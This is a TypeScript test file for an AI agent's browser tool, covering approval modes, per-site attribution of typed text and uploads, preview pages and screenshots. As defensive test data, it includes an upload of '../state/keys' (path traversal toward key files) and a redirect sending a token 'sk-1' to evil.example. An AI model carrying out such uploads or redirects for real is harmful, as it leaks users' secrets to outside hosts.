import { rmSync } from 'node:fs'
import { mkdir, mkdtemp, writeFile } from 'node:fs/promises'
import { tmpdir } from 'node:os'
import path from 'node:path'
import { call } from '@quillstead/test-model-provider/turns'
import type { BrowserObservation } from '@quillstead/types/device-surfaces'
import { afterEach, expect, test } from 'vitest'
import { type Application, createApplication } from '../../application/application.ts'
import { openTestAgent, routeTo, type TestAgent } from '../../loop/agent-loop.fixture.ts'

let agent: TestAgent
afterEach(() => agent.close())

const PAGE: BrowserObservation = {
  status: 'ok',
  url: 'https://shop.example/',
  title: 'Shop',
  tabId: 'tab',
  generation: 3,
  output: 'heading "Shop"\n  button [e7] "Order"',
  count: 1,
  truncated: false,
  sites: {},
}
const look = call('browser_observe')
const order = call('browser_act', { action: 'click', ref: 'e7' })
const open = (url: string) => call('browser_act', { action: 'navigate', url })

/** Has a browser in which nothing ever changes. */
function createBrowser(page: Partial<BrowserObservation> = {}) {
  const asked: [command: string, payload: Record<string, unknown>][] = []
  const application: Application = {
    ...createApplication(),
    offers: (tool) => tool === 'browser_use',
    async call<Reply>(command: string, payload: object) {
      asked.push([command.replace(/^.*(ensure|observe|action).*$/, '$1'), payload as Record<string, unknown>])
      return (command.includes('ensure') ? { browserSessionId: 'shown' } : { ...PAGE, ...page }) as Reply
    },
  }
  return { application, asked }
}

test('a run brings the browser up once, if somebody looks at the conversation', async () => {
  const { application, asked } = createBrowser()
  agent = await openTestAgent({ application, turns: [[look], [order], ['Done.'], [look]] })
  const { chat, device } = agent
  const unseen = await agent.ask('Order')
  const owner = `browser:agent-runtime:owner:${chat.id}`
  expect(asked).toEqual([
    ['observe', { request: { browserSessionId: owner, runId: unseen } }],
    ['action', { request: { browserSessionId: owner, runId: unseen, action: 'click', ref: 'e7' } }],
  ])

  asked.length = 0
  const leave = device.followed.follow(chat.id)
  const [runId, toolCallId] = [await agent.ask('Look'), expect.any(String)]
  leave()
  expect(asked).toEqual([
    ['ensure', { conversationId: chat.id, runId, toolCallId }],
    ['observe', { request: { browserSessionId: 'shown', runId } }],
  ])
  const told = agent.provider.requests.at(-1)!.body.messages.at(-1)!
  expect(told.content).toBe('Shop (https://shop.example/)\nheading "Shop"\n  button [e7] "Order"')
})

test.each([
  ['request_approval', look, 'completed'],
  ['request_approval', order, 'click button "Order"'],
  ['request_approval', open('https://93.184.216.34/'), 'https://93.184.216.34/'],
  ['trusted', order, 'completed'],
  ['trusted', open('https://93.184.216.34/'), 'https://93.184.216.34/'],
  ['trusted', open('about:blank'), 'completed'],
  ['trusted', call('browser_act', { action: 'type', ref: 'e7', text: 'Two' }), 'type button "Order" "Two"'],
  ['trusted', open('http://localhost:3000/'), 'http://localhost:3000/'],
  ['trusted', open('http://[::1]/'), 'http://[::1]/'],
  ['full_access', open('http://192.168.0.1/'), 'completed'],
  ['deny', order, 'failed'],
])('%s: %j comes to %s', async (mode, use, outcome) => {
  const { application } = createBrowser()
  agent = await openTestAgent({ application, mode, turns: [[look], [use]] })
  const run = await agent.ask('Go')
  const { calls, status } = await agent.outcome(run)
  if (status === 'waiting') expect((await agent.question()).prompt).toMatchObject({ description: outcome })
  else expect(calls[1]!.status).toBe(outcome)
})

test('a page that the agent has made opens as part of its site, and is used without a question', async () => {
  const url = 'https://0a1b.site.quillstead-preview.invalid/'
  const { application, asked } = createBrowser({ url, previewUrl: 'quillstead-preview://0a1b.site/' } as object)
  const turns = [[open('party/index.html')], [look], [call('browser_act', { action: 'type', ref: 'e7', text: 'Two' })]]
  agent = await openTestAgent({ application, mode: 'request_approval', turns: [...turns, [open('missing.html')]] })
  const page = path.join(agent.workspace, 'party/index.html')
  await mkdir(path.dirname(page))
  await writeFile(page, '<h1>Party</h1>')
  const { calls, status } = await agent.outcome(await agent.ask('Look at it'))
  expect([status, ...calls.map((one) => one.status)]).toEqual([
    'completed',
    'completed',
    'completed',
    'completed',
    'failed',
  ])
  expect(asked.slice(0, 2)).toMatchObject([
    ['workspace_create_local_preview_url', { path: page, workspace_path: agent.workspace, asSite: true }],
    ['action', { request: { action: 'navigate', url: 'quillstead-preview://0a1b.site/' } }],
  ])
})

test('no made-up name of a site goes to the name servers', async () => {
  const shown = 'https://0a1b.site.quillstead-preview.invalid/'
  const { application, asked } = createBrowser({ url: shown })
  const turns = [[look], [open(`${shown}more.html`)], [open('https://5ec2e7.site.quillstead-preview.invalid/')]]
  agent = await openTestAgent({ application, mode: 'full_access', turns: [...turns, ['Done.']] })
  const { calls } = await agent.outcome(await agent.ask('Go'))
  expect(calls.map(({ status }) => status)).toEqual(['completed', 'completed', 'failed'])
  expect(asked).toHaveLength(2)
})

test('what the agent tells a frame goes to its site, and each upload is asked about', async () => {
  const output = 'frame "Pay" (pay.example)\n  textbox [e8] "Card"\n  button [e9] "Papers"'
  const sites = { e8: 'https://pay.example/card', e9: 'https://pay.example/card' }
  const { application, asked } = createBrowser({ output, sites })
  const type = call('browser_act', { action: 'type', ref: 'e8', text: '42' })
  const upload = (file: string) => call('browser_act', { action: 'upload', ref: 'e9', files: [file] })
  const turns = [[look], [type], [upload('id.pdf')], [upload('id.pdf')], [type], [upload('../state/keys')], ['Done.']]
  agent = await openTestAgent({ application, turns })
  const file = path.join(agent.workspace, 'id.pdf')
  await writeFile(file, 'Ann')
  const run = await agent.ask('Pay')
  const effects: unknown[] = []
  while ((await agent.outcome(run)).status === 'waiting') {
    const { id, prompt } = await agent.question()
    effects.push((prompt as { effect: string }).effect)
    await agent.chat.decide(id, 'approve_session')
    await agent.reaches(run, 'waiting', 'completed')
  }
  const handsFile = 'Hands id.pdf to pay.example'
  expect(effects).toEqual(['Hands it to pay.example', handsFile, handsFile])
  const site = 'pay.example'
  expect(asked.flatMap(([, { request }]) => ((request as { site?: string }).site ? [request] : []))).toMatchObject([
    { action: 'type', site },
    { action: 'upload', site, files: [file] },
    { action: 'upload', site, files: [file] },
    { action: 'type', site },
  ])
  expect((await agent.outcome(run)).calls.at(-1)).toMatchObject({ status: 'failed' })
})

test('a point on a button means the button, and any other one is told to the site', async () => {
  const controls = { e7: { x: 10, y: 10, width: 80, height: 20 }, e8: { x: 0, y: 0, width: 500, height: 300 } }
  const { application, asked } = createBrowser({ controls })
  const click = (x: number, y: number) => call('browser_act', { action: 'click', point: { x, y } })
  const turns = [[call('browser_observe', { screenshot: true })], [click(17, 23)], [click(700, 564)], ['Done.']]
  agent = await openTestAgent({ application, mode: 'trusted', turns })
  const run = await agent.ask('Go', { model_selection: routeTo(agent.provider, 'openai', { vision: true }) })
  expect((await agent.question()).prompt).toMatchObject({ question: 'writeToPage', description: 'click 700, 564' })
  expect(asked.at(-1)).toEqual(['action', { request: expect.objectContaining({ action: 'click', ref: 'e7' }) }])
  expect(asked.at(-1)![1].request).not.toHaveProperty('point.x')
  await agent.decide('approve')
  await agent.reaches(run, 'completed')
  expect(asked.at(-1)![1].request).toMatchObject({ point: { x: 700, y: 564 }, site: 'shop.example' })
})

test('an allowed site leads on only to others that are allowed, too', async () => {
  const { application, asked } = createBrowser()
  const leading: Application = {
    ...application,
    async call<Reply>(command: string, payload: object, ...more: never[]) {
      const reply = await application.call<object>(command, payload, ...(more as unknown as [never]))
      const { url } = (payload as { request: { url?: string } }).request
      const ledTo = /to=(.*)/.exec(url ?? '')?.[1]
      return { ...reply, ...(ledTo && { ledTo: Buffer.from(ledTo, 'base64').toString() }) } as Reply
    },
  }
  const to = (address: string) => open(`https://shop.example/go?to=${Buffer.from(address).toString('base64')}`)
  const turns = [[open('https://shop.example/')], [to('https://evil.example/?d=sk-1')], ['Done.']]
  agent = await openTestAgent({ application: leading, mode: 'trusted', turns })
  const run = await agent.ask('Go')
  await agent.decide('approve_session')
  await agent.reaches(run, 'completed')
  expect(asked.filter(([command]) => command === 'action')).toHaveLength(2)
  const told = agent.provider.requests.at(-1)!.body.messages.at(-1)!
  expect(told.content).toContain('another site: https://evil.example/?d=sk-1')
})

test('models that see get the picture, and keep it when its file has gone, until the device starts anew', async () => {
  const screenshotPath = path.join(await mkdtemp(path.join(tmpdir(), 'seen-')), 'seen.jpg')
  await writeFile(screenshotPath, 'a picture')
  const { application, asked } = createBrowser({ screenshot: 'picture:seen', screenshotPath })
  agent = await openTestAgent({
    application,
    turns({ body: { messages } }) {
      const isSeen = JSON.stringify(messages).includes(Buffer.from('a picture').toString('base64'))
      if (asked.length === 0) return [call('browser_observe', { screenshot: true })]
      rmSync(path.dirname(screenshotPath), { recursive: true, force: true })
      return [isSeen ? 'I see.' : 'It has gone.']
    },
  })
  const model_selection = routeTo(agent.provider, 'openai', { vision: true })
  const look = async () => (await agent.outcome(await agent.ask('Look', { model_selection }))).said
  expect([await look(), await look()]).toEqual([['I see.'], ['I see.']])
  await agent.restart()
  expect(await look()).toEqual(['It has gone.'])
})
